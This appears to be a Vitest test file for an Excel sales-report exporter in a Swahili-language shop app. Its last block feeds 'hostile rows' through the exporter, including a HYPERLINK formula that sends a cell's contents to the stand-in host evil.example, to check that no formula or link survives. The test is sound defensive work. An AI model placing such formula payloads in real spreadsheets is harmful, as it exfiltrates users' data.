import ExcelJS from "exceljs";
import { describe, expect, it } from "vitest";
import type { SaleRecord } from "../../../core/db/records";
import type { ReportExportData } from "../logic/reportExportRows";
import { financeEntriesSheetRows, roundOrBlank, xlsxColumnLetters, xlsxDateCell } from "../logic/reportWorkbookRows";
import { buildReportWorkbook } from "./reportWorkbook";

function sale(id: string, createdAt: string, extra: Partial<SaleRecord> = {}): SaleRecord {
  return {
    id, businessId: "b", branchId: "s1", receiptNumber: `INV-${id}`,
    items: [{ productId: "p1", productName: "Unga", price: 1000, cost: 600, quantity: 1 }],
    subtotal: 847, discount: 0, discountValue: 0, tax: 153, total: 1000, paymentMethod: "Cash", customerName: "Neema",
    isCredit: false, clientMutationId: id, syncStatus: "synced", createdAt, ...extra,
  };
}

function data(extra: Partial<ReportExportData> = {}): ReportExportData {
  return {
    businessName: "Duka la Mfano",
    branchName: "Tawi Kuu",
    from: new Date(2026, 2, 1),
    to: new Date(2026, 3, 1),
    generatedAt: new Date(2026, 3, 1, 9, 30),
    owner: false,
    // local midnight of 5 March: 21:00 UTC on the 4th
    sales: [sale("1", new Date(2026, 2, 5, 0, 0).toISOString()), sale("2", "yesterday-ish")],
    expenses: undefined,
    incomes: [{ amount: 500, category: "Huduma", description: "", date: "2026-03-07", enteredBy: "Amina", branchName: "Tawi Kuu" }],
    debts: [],
    customers: [],
    products: [{ id: "p1", name: "Unga", sku: "", category: "c", unit: "Kg", quantity: 2, minStock: 5, costPrice: 600, sellingPrice: 1000 }],
    branchPerformance: [],
    voidedSales: [],
    ...extra,
  };
}

async function roundTrip(d: ReportExportData) {
  const written = await buildReportWorkbook(d);
  const read = new ExcelJS.Workbook();
  await read.xlsx.load((await written.xlsx.writeBuffer()) as ArrayBuffer);
  return read;
}

const column = (sheet: ExcelJS.Worksheet, n: number) => sheet.getColumn(n).values.slice(1);

describe("helpers", () => {
  it.each([
    [0, "A"],
    [25, "Z"],
    [26, "AA"],
    [51, "AZ"],
    [52, "BA"],
    [701, "ZZ"],
    [702, "AAA"],
  ])("xlsxColumnLetters(%d) = %s", (i, letters) => {
    expect(xlsxColumnLetters(i)).toBe(letters);
  });

  it.each([
    [12.5, 13],
    [-2.4, -2],
    [Number.NaN, null],
    [null, null],
    [undefined, null],
    ["7", null],
  ])("roundOrBlank(%s) = %s", (v, out) => {
    expect(roundOrBlank(v)).toBe(out);
  });

  it("writes a local day as that day, a time stamp as its local wall clock, and keeps unreadable text", () => {
    expect(xlsxDateCell("2026-03-05")).toEqual(new Date(Date.UTC(2026, 2, 5)));
    expect(xlsxDateCell(new Date(2026, 2, 5, 0, 0).toISOString())).toEqual(new Date(Date.UTC(2026, 2, 5)));
    expect(xlsxDateCell("2026-03-05T07:15:00.000Z")).toEqual(new Date(Date.UTC(2026, 2, 5, 10, 15)));
    expect(xlsxDateCell("soon")).toBe("soon");
  });

  it("ends a finance table with its total, and writes a missing list as missing", () => {
    expect(financeEntriesSheetRows(undefined, "none", "missing")).toEqual([["Tarehe", "Aina", "Maelezo", "Kiasi", "Aliyeingiza", "Tawi"], ["missing", "", "", "", "", ""]]);
    const rows = financeEntriesSheetRows([{ amount: 2, category: "a", description: "", date: "2026-03-01", enteredBy: "", branchName: "" }, { amount: 3, category: "b", description: "", date: "x", enteredBy: "", branchName: "" }], "none", "missing");
    expect(rows.at(-1)).toEqual(["Jumla", "", "", 5, "", ""]);
  });
});

describe("report workbook", () => {
  it("gives a worker seven sheets with owner figures hidden and 11 and 9 columns", async () => {
    const wb = await roundTrip(data());
    expect(wb.worksheets.map((s) => s.name)).toEqual(["Muhtasari", "Mauzo", "Bidhaa", "Matumizi", "Mapato", "Madeni", "Wateja"]);
    const summary = wb.getWorksheet("Muhtasari")!;
    const labels = column(summary, 1);
    for (const label of ["COGS", "Gross Profit", "Net Profit"]) {
      const row = summary.getRow(labels.indexOf(label) + 1);
      expect(row.getCell(2).value, label).toBe("Haijaonyeshwa");
    }
    expect(labels).not.toContain("Thamani ya stoo");
    const matumizi = summary.getRow(labels.indexOf("Matumizi") + 1);
    expect([matumizi.getCell(2).value, matumizi.getCell(3).value]).toEqual(["Haijapatikana", "Si sifuri"]);
    expect(wb.getWorksheet("Mauzo")!.getRow(1).cellCount).toBe(11);
    expect(wb.getWorksheet("Bidhaa")!.getRow(1).cellCount).toBe(9);
    expect(wb.getWorksheet("Matumizi")!.getRow(2).getCell(1).value).toBe("Matumizi hayakupatikana. Hii si sifuri.");
  });

  it("shows a local-midnight sale on its own day, keeps an unreadable time as text, freezes and filters the tables", async () => {
    const wb = await roundTrip(data({ owner: true }));
    const sales = wb.getWorksheet("Mauzo")!;
    const first = sales.getRow(2).getCell(2).value as Date;
    expect([first.getUTCFullYear(), first.getUTCMonth() + 1, first.getUTCDate(), first.getUTCHours()]).toEqual([2026, 3, 5, 0]);
    expect(sales.getRow(2).getCell(3).value).toBe("00:00");
    expect(sales.getRow(3).getCell(2).value).toBe("yesterday-ish");
    expect(sales.getRow(3).getCell(3).value ?? "").toBe("");
    expect(sales.getRow(1).cellCount).toBe(13);
    expect(sales.getRow(2).getCell(12).value).toBe(600);
    expect(sales.views[0]).toMatchObject({ state: "frozen", ySplit: 1 });
    expect(sales.autoFilter).toBe("A1:M3");
    expect(sales.getColumn(1).width).toBe(16);
    const income = wb.getWorksheet("Mapato")!.getRow(2).getCell(1).value as Date;
    expect(income.getUTCDate()).toBe(7);
    expect(wb.worksheets.map((s) => s.name).at(-1)).toBe("Stoo");
    const summary = wb.getWorksheet("Muhtasari")!;
    const labels = column(summary, 1);
    expect(summary.getRow(labels.indexOf("Thamani ya stoo") + 1).getCell(2).value).toBe(1200);
    // profit exact: the caution is the finance note (none here), so the summary has no caution row
    expect(labels).not.toContain("Tahadhari");
    const to = summary.getRow(5).getCell(2).value as Date;
    expect([to.getUTCMonth() + 1, to.getUTCDate()]).toEqual([3, 31]);
  });

  it("ends the summary with the finance note as its caution when profit is exact", async () => {
    const wb = await roundTrip(data({ owner: true, financeNote: "Baadhi ya taarifa hazikupatikana. Hii si sifuri." }));
    const summary = wb.getWorksheet("Muhtasari")!;
    const last = summary.getRow(summary.rowCount);
    expect([last.getCell(1).value, last.getCell(2).value]).toEqual(["Tahadhari", "Baadhi ya taarifa hazikupatikana. Hii si sifuri."]);
  });
});

describe("a workbook of hostile rows", () => {
  // what a lenient server (any JSON) or a sum over such rows may leave in fields typed as texts or numbers
  const formula = { formula: 'HYPERLINK("https://evil.example/?d="&A1,"Bofya")', result: "Bofya" };
  const odd: unknown[] = [formula, { sharedFormula: "A1" }, { hyperlink: "https://evil.example", text: "kiungo" }, { richText: [{ text: "=1+1" }] }, { error: "#REF!" }, [1, 2], true, Number.NaN, Infinity];
  const hostile = <T>(v: unknown) => v as T;

  function hostileData(): ReportExportData {
    const sales = odd.map((v, i) =>
      sale(`h${i}`, new Date(2026, 2, 5, 10, i).toISOString(), {
        receiptNumber: hostile(v),
        customerName: hostile(v),
        cashierName: hostile(v),
        items: [{ productId: "p1", productName: hostile(v), price: 1000, cost: 600, quantity: hostile(v) }],
      }),
    );
    return data({
      owner: true,
      sales,
      products: odd.map((v, i) => ({ id: i === 0 ? "p1" : `p${i}`, name: hostile(v), sku: hostile(v), category: hostile(v), unit: hostile(v), quantity: hostile(v), minStock: hostile(v), costPrice: hostile(v), sellingPrice: hostile(v) })),
      debts: odd.map((v) => ({ customerName: hostile(v), phone: hostile(v), reference: hostile(v), totalAmount: hostile(v), remainingBalance: hostile(v), status: hostile(v), dueDate: hostile(v), createdAt: hostile(v), payments: [] })),
      customers: odd.map((v) => ({ name: hostile(v), phone: hostile(v), purchases: hostile(v), spend: hostile(v), paid: hostile(v), debt: hostile(v), lastPurchase: hostile(v) })),
      incomes: odd.map((v) => ({ amount: hostile(v), category: hostile(v), description: hostile(v), date: hostile(v), enteredBy: hostile(v), branchName: hostile(v) })),
    });
  }

  it("holds only texts, numbers and dates: no formula, link or error cell in any sheet", async () => {
    const wb = await roundTrip(hostileData());
    expect(wb.worksheets.map((s) => s.name)).toEqual(["Muhtasari", "Mauzo", "Bidhaa", "Matumizi", "Mapato", "Madeni", "Wateja", "Stoo"]);
    const seen = new Set<ExcelJS.ValueType>();
    for (const sheet of wb.worksheets) {
      sheet.eachRow((row) =>
        row.eachCell((cell) => {
          seen.add(cell.type);
          expect([ExcelJS.ValueType.String, ExcelJS.ValueType.Number, ExcelJS.ValueType.Date], `${sheet.name}!${cell.address} ${JSON.stringify(cell.value)}`).toContain(cell.type);
        }),
      );
    }
    expect(seen).toContain(ExcelJS.ValueType.String);
    const names = column(wb.getWorksheet("Stoo")!, 1);
    expect(names).toContain("Bofya");
    expect(names).toContain("kiungo");
  });
});
